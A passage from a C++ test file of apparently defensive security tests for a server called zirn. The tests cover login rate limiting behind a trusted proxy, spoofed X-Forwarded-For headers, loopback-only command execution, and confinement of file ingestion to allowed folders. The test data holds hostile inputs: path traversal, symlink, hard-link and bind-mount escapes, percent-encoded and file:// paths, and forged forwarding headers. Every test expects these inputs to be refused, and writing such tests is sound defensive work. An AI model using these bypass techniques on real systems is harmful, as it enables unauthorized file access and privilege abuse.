  EXPECT_EQ(written, UNAUTHORIZED_ROWS_ALL_ADDRESSES);
  EXPECT_EQ(written + counted, ADDRESSES * GUESSES + GUESSES);
  EXPECT_GT(addresses.size(), 1u) << "rows name the forwarded clients";
  EXPECT_EQ(from_v6, UNAUTHORIZED_ROWS_ALLOWED);
  bool login = false;
  for (const Json& row : rows) login = login || (row["action"] == "login" && row["username"] == "vera");
  EXPECT_TRUE(login) << "a login after the flood leaves its row";
}

// Behind the same-host proxy every caller had the proxy's address: any
// caller's 30 wrong passwords locked out every login, the admin's too; over
// IPv6 each address of one /64 had its own allowance. With the proxy named
// in ZIRN_TRUSTED_PROXIES each client counts by the address the proxy
// forwards, an IPv6 one by its /64; nobody else's forwarding header counts.
TEST_F(EnterpriseAttackTest, LoginLimitsCountEachClientBehindANamedProxy) {
  auto login = [&](const std::string& username, const std::string& password, const std::string& forwarded) {
    return send("POST", "/admin/login", dumps(Json{{"username", username}, {"password", password}}),
                {{"Content-Type", "application/json"}, {"X-Forwarded-For", forwarded}})
        .status;
  };
  auto newest_login_ip = [&] {
    return as_admin("GET", "/admin/audit?action=login&limit=1").body["audit"][0]["ip"].get<std::string>();
  };
  // No proxy named: the header is the caller's own to write, and ignored.
  EXPECT_EQ(login("nobody", "guess", "198.51.100.1"), 401);
  EXPECT_EQ(newest_login_ip(), "127.0.0.1");

  enterprise_->clients = ClientAddresses({"127.0.0.1"});
  auto failures_allowed = [&](const std::function<std::string(std::size_t)>& client) {
    std::size_t checked = 0;
    for (std::size_t idx = 0; idx < LOGIN_FAILURES_PER_ADDRESS + 3; ++idx) {
      const int status = login("nobody-" + std::to_string(idx), "guess", client(idx));
      if (status == 401) ++checked;
      if (status != 401) EXPECT_EQ(status, 429);
    }
    return checked;
  };
  EXPECT_EQ(failures_allowed([](std::size_t) { return "203.0.113.7"; }), LOGIN_FAILURES_PER_ADDRESS);
  EXPECT_EQ(newest_login_ip(), "203.0.113.7");
  EXPECT_EQ(login("admin", testing::ADMIN_PASSWORD, "203.0.113.7"), 429);
  EXPECT_EQ(login("admin", testing::ADMIN_PASSWORD, "198.51.100.2"), 200) << "another client is locked out";
  // What a client writes left of the proxy's own entry is not its address.
  EXPECT_EQ(login("admin", testing::ADMIN_PASSWORD, "198.51.100.2, 203.0.113.7"), 429);
  EXPECT_EQ(login("admin", testing::ADMIN_PASSWORD, "198.51.100.2,203.0.113.7"), 429);

  // Every address of one /64 shares one allowance; the next /64 has its own.
  auto in_one_prefix = [](std::size_t idx) {
    char suffix[16];
    std::snprintf(suffix, sizeof suffix, "%zx", idx + 1);
    return "2001:db8:1:2:" + std::string(suffix) + "::" + std::string(suffix);
  };
  EXPECT_EQ(failures_allowed(in_one_prefix), LOGIN_FAILURES_PER_ADDRESS);
  EXPECT_EQ(login("admin", testing::ADMIN_PASSWORD, "2001:db8:1:2::ffff"), 429);
  EXPECT_EQ(login("admin", testing::ADMIN_PASSWORD, "[2001:db8:1:3::1]"), 200);
  EXPECT_EQ(newest_login_ip(), "2001:db8:1:3::1");
}

// Behind the proxy on this machine every caller came from loopback, so
// commands, which run only for this machine's clients, ran for anyone the
// proxy served. Through a named proxy the client is the one it forwards.
TEST_F(EnterpriseAttackTest, ANamedProxysClientsAreNotThisMachine) {
  enterprise_->clients = ClientAddresses({"127.0.0.1"});
  const std::string echo = dumps(Json{{"cmd", "echo hi"}});
  for (const char* client : {"203.0.113.7", "2001:db8::7", "192.168.1.20, 203.0.113.7"}) {
    Reply forwarded = send("POST", "/exec", echo, with_key(boot_.api_key, {{"Content-Type", "application/json"},
                                                                            {"X-Forwarded-For", client}}));
    EXPECT_EQ(forwarded.status, 403) << client << " " << forwarded.raw.body;
  }
  // The proxy's own request is this machine's.
  EXPECT_EQ(send("POST", "/exec", echo, with_key(boot_.api_key)).status, 200);
  EXPECT_EQ(send("GET", "/cmd-history", "", with_key(boot_.api_key)).body["history"].size(), 1u);
}

// An editor ingests local files and folders only from the folders the admin
// allowed (ZIRN_INGEST_FOLDERS), however the path is spelt; an admin from
// anywhere but the data folder. Web pages are no local path.
TEST_F(EnterpriseAttackTest, EditorsIngestOnlyFromTheFoldersAnAdminAllows) {
  namespace fs = std::filesystem;
  const fs::path allowed = dir_.path() / "shared";
  const fs::path kept = dir_.path() / "private";
  const fs::path sibling = dir_.path() / "shared-notes";  // starts like the allowed folder
  fs::create_directories(allowed);
  fs::create_directories(kept / "repo.git");
  fs::create_directories(sibling);
  write_file_atomic(allowed / "a.txt", "the avocet sweeps the mud\n");
  write_file_atomic(kept / "b.txt", "the bittern booms in the reeds\n");
  write_file_atomic(sibling / "c.txt", "the curlew calls over the bittern\n");
  fs::create_symlink(kept / "b.txt", allowed / "escape.txt");
  fs::create_directory_symlink(kept, allowed / "private-link");
  fs::create_hard_link(kept / "b.txt", allowed / "hard.txt");  // another name of the private file
  fs::create_directories(allowed / "holder");
  fs::create_hard_link(kept / "b.txt", allowed / "holder" / "also.txt");

  Reply editor = as_admin("POST", "/admin/users", Json{{"username", "eddie"}, {"password", "pw"}, {"role", "editor"}});
  ASSERT_EQ(editor.status, 200) << editor.raw.body;
  const std::string key =
      as_admin("POST", "/admin/api-keys", Json{{"name", "eddie"}, {"user_id", editor.body["user_id"]}}).body["api_key"];
  auto ingest = [&](const std::string& with, const std::vector<std::string>& paths) {
    return send("POST", "/ingest", dumps(Json{{"paths", paths}}), with_key(with));
  };

  // None allowed: no local path at all, and the refusal says how to allow one.
  keeper().set_editor_folders({});
  Reply none = ingest(key, {allowed.string()});
  EXPECT_EQ(none.status, 403) << none.raw.body;
  EXPECT_NE(none.raw.body.find("ZIRN_INGEST_FOLDERS"), std::string::npos) << none.raw.body;

  keeper().set_editor_folders({allowed.string()});
  const std::vector<std::vector<std::string>> refused = {
      {kept.string()},
      {(kept / "b.txt").string()},
      {(allowed / ".." / "private" / "b.txt").string()},
      {(sibling / "c.txt").string()},
      {sibling.string()},
      {(allowed / "escape.txt").string()},
      {(allowed / "private-link").string()},
      {(allowed / "private-link" / "b.txt").string()},
      {(allowed / "hard.txt").string()},
      {(allowed / "holder" / "also.txt").string()},
      {"file://" + (kept / "repo.git").string()},
      {"file://elsewhere" + (kept / "repo.git").string()},
      {"file://" + (dir_.path() / "%70rivate" / "repo.git").string()},
      {dir_.path().string()},  // holds the allowed folder
      {(allowed / "a.txt").string(), (kept / "b.txt").string()},  // checked before anything is read
  };
  for (const std::vector<std::string>& paths : refused) {
    Reply reply = ingest(key, paths);
    EXPECT_EQ(reply.status, 403) << paths.back() << " " << reply.raw.body;
    EXPECT_NE(reply.raw.body.find(allowed.string() + " (ZIRN_INGEST_FOLDERS"), std::string::npos) << reply.raw.body;
  }
  EXPECT_EQ(send("GET", "/search?q=bittern", "", with_key(key)).body["results"], Json::array());
  EXPECT_EQ(send("GET", "/search?q=avocet", "", with_key(key)).body["results"], Json::array());

  for (const std::string& path : {allowed.string(), allowed.string() + "/", (allowed / "a.txt").string()}) {
    Reply reply = ingest(key, {path});
    EXPECT_EQ(reply.status, 200) << path << " " << reply.raw.body;
  }
  EXPECT_EQ(send("GET", "/search?q=avocet", "", with_key(key)).body["results"].size(), 1u);
  EXPECT_EQ(send("GET", "/search?q=bittern", "", with_key(key)).body["results"], Json::array());
  // A web page is no folder: the rule lets it through to the fetch (nothing listens there).
  EXPECT_NE(ingest(key, {"http://127.0.0.1:9/page"}).status, 403);

  // The admin ingests from anywhere but the data folder.
  EXPECT_EQ(ingest(boot_.api_key, {kept.string()}).status, 200);
  Reply data = ingest(boot_.api_key, {(dir_.path() / "data" / "enterprise.db").string()});
  EXPECT_EQ(data.status, 403) << data.raw.body;
  EXPECT_EQ(send("GET", "/search?q=bittern", "", with_key(key)).body["results"].size(), 1u);
}

// An editor's files are checked where they are read, by what they are: a
// bind mount of another folder inside an allowed one, and a file outside
// that did not exist yet when the request was checked, are never read.
TEST_F(EnterpriseAttackTest, EditorsReadOnlyWhatTheAllowedFoldersHoldWhenItIsRead) {
  namespace fs = std::filesystem;
  const fs::path allowed = dir_.path() / "shared";
  const fs::path kept = dir_.path() / "private";
  fs::create_directories(allowed);
  fs::create_directories(kept);
  write_file_atomic(allowed / "a.txt", "the avocet sweeps the mud\n");
  write_file_atomic(kept / "b.txt", "the bittern booms in the reeds\n");
  Reply editor = as_admin("POST", "/admin/users", Json{{"username", "eddie"}, {"password", "pw"}, {"role", "editor"}});
  ASSERT_EQ(editor.status, 200) << editor.raw.body;
  const std::string key =
      as_admin("POST", "/admin/api-keys", Json{{"name", "eddie"}, {"user_id", editor.body["user_id"]}}).body["api_key"];
  auto ingest = [&](const std::vector<std::string>& paths) {
    return send("POST", "/ingest", dumps(Json{{"paths", paths}}), with_key(key));
  };
  auto hits = [&](const std::string& word) {
    return send("GET", "/search?q=" + word, "", with_key(key)).body["results"].size();
  };
  keeper().set_editor_folders({allowed.string()});

  // The file appears while the first path, a page, is fetched.
  zirn::testing::LoopbackServer site;
  site.http().Get("/page", [&](const httplib::Request&, httplib::Response& res) {
    write_file_atomic(kept / "later.txt", "the bittern came later\n");
    res.set_content("<html><body><p>the plover runs</p></body></html>", "text/html");
  });
  site.start();
  Reply later = ingest({site.url("/page"), (kept / "later.txt").string()});
  EXPECT_EQ(later.status, 403) << later.raw.body;
  EXPECT_TRUE(fs::exists(kept / "later.txt")) << "the page was fetched first";
  EXPECT_EQ(hits("bittern"), 0u);

  zirn::testing::BindMount mount(kept, allowed / "mnt");
  if (!mount.mounted()) GTEST_SKIP() << "bind mounts are not allowed here";
  for (const fs::path& path : {allowed / "mnt", allowed / "mnt" / "b.txt"}) {
    Reply reply = ingest({path.string()});
    EXPECT_EQ(reply.status, 403) << path << " " << reply.raw.body;
  }
  Reply folder = ingest({allowed.string()});
  ASSERT_EQ(folder.status, 200) << folder.raw.body;
  EXPECT_EQ(hits("avocet"), 1u);
  EXPECT_EQ(hits("bittern"), 0u);
}

}  // namespace
}  // namespace zirn::enterprise
